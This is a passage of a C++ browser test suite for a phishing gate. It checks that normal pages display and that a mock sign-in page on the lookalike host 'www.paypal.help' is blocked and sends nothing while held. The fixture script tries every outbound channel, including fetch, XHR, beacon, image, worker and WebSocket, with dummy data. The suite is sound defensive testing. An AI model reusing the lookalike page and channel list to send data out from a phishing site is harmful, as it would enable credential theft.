      " const many = document.createDocumentFragment(); for (let i = 0; i < 105000; ++i) { const row ="
      " document.createElement('div'); const a = document.createElement('a'); a.href = '/notice/' + i;"
      " a.textContent = 'Notice ' + i; row.appendChild(a); many.appendChild(row); } l.appendChild(many); }</script>";
  const std::string table =
      "<h1>Tide heights by the hour</h1><table><tbody id=t></tbody></table><script>{ const t ="
      " document.getElementById('t'); const rows = document.createDocumentFragment(); for (let i = 0; i < 42000; ++i)"
      " { const tr = document.createElement('tr'); for (let c = 0; c < 4; ++c) { const td = document.createElement('td');"
      " td.textContent = String((i * 7 + c) % 100); tr.appendChild(td); } rows.appendChild(tr); } t.appendChild(rows); }"
      "</script>";
  // Web components past the cut, each with an open root of its own.
  const std::string widgets =
      "<h1>Moorings</h1>" + filler + "<p id=w></p><script>customElements.define('berth-card', class extends HTMLElement {"
      " constructor() { super(); this.attachShadow({mode: 'open'}).innerHTML = '<b>Berth</b> free'; } });"
      " { const w = document.getElementById('w'); for (let i = 0; i < 300; ++i) w.appendChild(document.createElement("
      "'berth-card')); }</script>";
  // A forum's index of 110,000 threads, with a "Sign in" button in its header.
  const std::string forum =
      "<header><a href=/>Harbour forum</a> <button type=button>Sign in</button></header>"
      "<h1>All threads</h1><div id=f></div><script>{ const f = document.getElementById('f');"
      " const many = document.createDocumentFragment(); for (let i = 0; i < 110000; ++i) { const row ="
      " document.createElement('div'); const a = document.createElement('a'); a.href = '/thread/' + i;"
      " a.textContent = 'Thread ' + i; row.appendChild(a); many.appendChild(row); } f.appendChild(many); }</script>";
  const std::pair<const char*, std::string> genuine[] = {
      {"/notices", list}, {"/tides", table}, {"/moorings", widgets}, {"/forum", forum}};
  for (const auto& [path, body] : genuine) {
    SCOPED_TRACE(path);
    page(site + path, "<!doctype html><html><head><meta charset=utf-8><title>Harbour tides and notices</title></head>"
                      "<body>" + body + "</body></html>");
    expect_shown(site + path, path);
  }
}

// A page blocked after it was shown sends nothing while held, by any way out of it: a fetch, an XHR, a
// beacon, an image, a fetch of its worker, a message on its open WebSocket, a new WebSocket. Once the person
// chooses See anyway it goes on: what it sends arrives, and the socket's held messages arrive first, in the
// order the page sent them. Each "round" message makes the page try every way once, numbered, and say in its
// title how each ended; the servers record the phase of the test each request or message arrived in (0
// shown, 1 held, 2 after the choice). Before the block the same page works in every way: a page shown as
// usual keeps its socket.
TEST_F(DrawnIsJudged, APageBlockedAfterItWasShownSendsNothingWhileHeld) {
  const std::string url = "http://www.paypal.help/later";
  qt::WebSocketServer sockets;
  struct Hit {
    std::string kind;
    std::string round;
    int phase;
  };
  std::vector<Hit> hits;
  int phase = 0;
  std::mutex counted;
  server.route("http://www.paypal.help/hit", [&](const qt::HttpRequest& r) {
    auto value = [&](const std::string& key) {
      const std::size_t at = r.target.find(key + "=");
      if (at == std::string::npos) return std::string();
      const std::size_t from = at + key.size() + 1;
      return r.target.substr(from, r.target.find('&', from) - from);
    };
    std::lock_guard lock(counted);
    hits.push_back({value("kind"), value("k"), phase});
    return qt::HttpResponse::text(200, "ok");
  });
  auto set_phase = [&](int p) {
    std::lock_guard lock(counted);
    phase = p;
    sockets.set_phase(p);
  };
  // The kinds of request a round makes that reached the server in round `k`.
  auto arrived = [&](int k) {
    std::lock_guard lock(counted);
    std::set<std::string> kinds;
    for (const auto& h : hits)
      if (h.round == std::to_string(k)) kinds.insert(h.kind);
    return kinds;
  };
  const std::set<std::string> every_kind{"beacon", "fetch", "image", "worker", "xhr"};
  const std::string round_script =
      "const wsBase = " + base::json(sockets.url("")).dump() + ";"
      "const ws = new WebSocket(wsBase + '/live'); ws.onopen = () => { document.title = 'socket open'; };"
      "const worker = new Worker(URL.createObjectURL(new Blob(['const base = ' + JSON.stringify(location.origin) + ';"
      " onmessage = (e) => fetch(base + \"/hit?kind=worker&k=\" + e.data, {method: \"POST\", body: \"w\"})"
      ".then(() => postMessage(\"sent\"), () => postMessage(\"stopped\"));'], {type: 'text/javascript'})));"
      "let n = 0;"
      "addEventListener('message', (e) => { if (e.data !== 'round') return; const k = ++n; const ends = {};"
      " const done = (kind, how) => { ends[kind] = how; const kinds = Object.keys(ends).sort();"
      "   if (kinds.length === 6) document.title = 'round ' + k + ': ' + kinds.map((x) => x + ' ' + ends[x]).join(', '); };"
      " fetch('/hit?kind=fetch&k=' + k, {method: 'POST', body: 'f'}).then(() => done('fetch', 'sent'), () => done('fetch', 'stopped'));"
      " const x = new XMLHttpRequest(); x.open('POST', '/hit?kind=xhr&k=' + k);"
      " x.onload = () => done('xhr', 'sent'); x.onerror = () => done('xhr', 'stopped'); x.send('x');"
      " const img = new Image(); img.onload = img.onerror = () => done('image', 'ended'); img.src = '/hit?kind=image&k=' + k;"
      " navigator.sendBeacon('/hit?kind=beacon&k=' + k, 'b'); done('beacon', 'queued');"
      " worker.onmessage = (m) => done('worker', m.data); worker.postMessage(k);"
      " ws.send('frame ' + k);"
      " try { const fresh = new WebSocket(wsBase + '/new?k=' + k);"
      "   fresh.onopen = () => { done('new socket', 'open'); fresh.close(); }; fresh.onerror = () => done('new socket', 'failed');"
      " } catch (error) { done('new socket', error.name); }"
      "});";
  page(url, drawn_brand_sign_in("", "") + "<script>" + round_script +
                "document.addEventListener('insert-fields', () => document.forms[0].insertAdjacentHTML('afterbegin', " +
                base::json(std::string(kDrawnFields)).dump() + "));</script>");
  auto titled = [&](std::size_t after, const std::string& title) {
    return b->wait_for_message_after(after, [&](const base::json& m) {
      return is_type(m, "tab") && m["tab"].value("title", "") == title;
    }, kPatience);
  };
  auto round = [&](int k, const std::string& ends) {
    std::size_t from = b->messages().size();
    b->page_eval("window.postMessage('round', '*'); 1");
    EXPECT_TRUE(titled(from, "round " + std::to_string(k) + ": " + ends)) << trail(from);
  };
  const std::string went = "beacon queued, fetch sent, image ended, new socket open, worker sent, xhr sent";

  std::size_t mark = b->messages().size();
  send({{"cmd", "navigate"}, {"url", url}});
  ASSERT_TRUE(gate_after(mark, url, "open")) << trail(mark);
  ASSERT_TRUE(titled(mark, "socket open")) << trail(mark);
  round(1, went);
  EXPECT_TRUE(eventually([&] { return arrived(1) == every_kind; }));
  ASSERT_TRUE(sockets.wait_for_messages(1, kPatience));

  std::size_t before = b->messages().size();
  set_phase(1);
  b->page_eval("document.dispatchEvent(new Event('insert-fields')); 1");
  ASSERT_TRUE(gate_after(before, url, "blocked")) << trail(mark);
  round(2, "beacon queued, fetch stopped, image ended, new socket SecurityError, worker stopped, xhr stopped");

  // See anyway: it goes on.
  Input input(display.name());
  take_focus(*b, input, display.name());
  set_phase(2);
  std::size_t chosen = b->messages().size();
  click_in_view(*b, input, "#gateBlocked .gate-see");
  ASSERT_TRUE(gate_after(chosen, url, "open")) << trail(mark);
  round(3, went);
  EXPECT_TRUE(eventually([&] { return arrived(3) == every_kind; }));
  ASSERT_TRUE(sockets.wait_for_messages(3, kPatience));

  EXPECT_TRUE(arrived(2).empty()) << "sent while held: " << *arrived(2).begin();
  {
    std::lock_guard lock(counted);
    for (const auto& h : hits) EXPECT_NE(h.phase, 1) << h.kind << " " << h.round << " arrived while the page was held";
  }
  const auto got = sockets.messages();
  ASSERT_EQ(got.size(), 3u);
  const std::pair<const char*, int> expected[] = {{"frame 1", 0}, {"frame 2", 2}, {"frame 3", 2}};
  for (std::size_t i = 0; i < got.size(); ++i) {
    EXPECT_EQ(got[i].data, expected[i].first);
    EXPECT_EQ(got[i].phase, expected[i].second) << got[i].data << " arrived while the page was held";
  }
  std::vector<std::string> opened;
  for (const auto& h : sockets.handshakes()) {
    opened.push_back(h.data);
    EXPECT_NE(h.phase, 1) << h.data << " was opened while the page was held";
  }
  EXPECT_EQ(opened, (std::vector<std::string>{"/live", "/new?k=1", "/new?k=3"}));
}

}  // namespace
}  // namespace quorvel::shell::test
